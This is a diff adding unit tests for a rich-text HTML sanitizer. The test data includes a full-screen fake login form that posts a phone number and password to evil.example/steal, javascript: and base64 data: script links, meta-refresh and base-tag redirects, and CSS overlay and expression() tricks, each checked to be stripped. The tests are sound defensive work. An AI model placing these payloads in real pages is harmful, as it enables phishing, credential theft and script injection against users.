@@ -72,6 +72,78 @@ describe('sanitizeRichText', () => {
   )
 })
 
+describe('forms, overlays and frames', () => {
+  const PHISHING =
+    '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#fff">' +
+    '<form action="https://evil.example/steal" method="post"><input name="phone" placeholder="手机号">' +
+    '<input type="password" name="password"><button formaction="https://evil.example">登录</button>' +
+    '<select><option>1</option></select><textarea></textarea></form></div><p>正文</p>'
+
+  it('drops a full-screen sign-in form and keeps the text after it', () => {
+    const box = parse(sanitizeRichText(PHISHING))
+    expect(box.querySelectorAll('form, input, button, select, option, textarea')).toHaveLength(0)
+    expect(box.innerHTML).not.toMatch(/evil|position|z-index|action/)
+    expect(box.querySelector('p')?.textContent).toBe('正文')
+  })
+
+  it.each([
+    ['iframe', '<iframe src="https://example.com"></iframe>'],
+    ['embed', '<embed src="https://example.com/a.swf">'],
+    ['object', '<object data="https://example.com/a.swf"></object>'],
+    ['style sheet', '<style>body{display:none}</style>'],
+    ['base address', '<base href="https://evil.example/">'],
+    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
+  ])('drops %s', (_name, html) => {
+    expect(parse(sanitizeRichText(html + '<p>字</p>')).innerHTML).toBe('<p>字</p>')
+  })
+
+  it.each<[string, string, string | null]>([
+    ['a fixed block', 'position:fixed;top:0', null],
+    ['a stacking order', 'z-index:9999;color:red', 'color:red;'],
+    ['an absolute block moved away', 'position:absolute;left:-9999px', null],
+    ['a negative margin over the title bar', 'margin-top:-300px;font-size:14px', 'font-size:14px;'],
+    ['a transform', 'transform:translateY(-100px)', null],
+    ['a picture in the background', 'background:url(https://evil.example/x.png)', null],
+    ['a script in a value', 'color:expression(alert(1))', null],
+    ['a width outside pictures', 'width:9999px;text-align:center', 'text-align:center;'],
+    [
+      'the harmless styles of articles',
+      'color:#333;background-color:rgb(255, 255, 255);font-size:16px;font-weight:bold;text-align:center;margin:0 auto;padding:10px 20px;line-height:1.5',
+      'color:#333;background-color:rgb(255, 255, 255);font-size:16px;font-weight:bold;text-align:center;margin:0 auto;padding:10px 20px;line-height:1.5;',
+    ],
+  ])('style: %s', (_name, style, kept) => {
+    const p = parse(sanitizeRichText(`<p style="${style}">字</p>`)).querySelector('p')!
+    expect(p.getAttribute('style')).toBe(kept)
+  })
+
+  it('keeps the width and height of pictures', () => {
+    const img = parse(
+      sanitizeRichText('<img src="a.png" style="width:300px;height:200px">'),
+    ).querySelector('img')!
+    // the fit-to-screen patch comes first, so the browser uses it
+    expect(img.getAttribute('style')).toBe(IMG_STYLE)
+    const plain = parse(sanitizeRichText('<p>字</p>'))
+    expect(plain.innerHTML).toBe('<p>字</p>')
+  })
+
+  it.each<[string, string, string | null]>([
+    ['a script address', 'javascript:alert(1)', null],
+    ['a data address', 'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==', null],
+    ['a page of the app', '/pages/login/login', null],
+    ['a phone call', 'tel:10086', null],
+    ['a web page', 'https://example.com/a?b=1', 'https://example.com/a?b=1'],
+    ['a plain web page', 'http://example.com/', 'http://example.com/'],
+  ])('link to %s', (_name, href, kept) => {
+    const a = parse(sanitizeRichText(`<a href="${href}">链接</a>`)).querySelector('a')!
+    expect(a.getAttribute('href')).toBe(kept)
+    expect(a.textContent).toBe('链接')
+    if (kept) {
+      expect(a.getAttribute('target')).toBe('_blank')
+      expect(a.getAttribute('rel')).toBe('noopener noreferrer')
+    }
+  })
+})
+
 describe('rich-text component', () => {
   it('draws the sanitised markup and follows a new value', async () => {
     const wrapper = mount(RichText, {
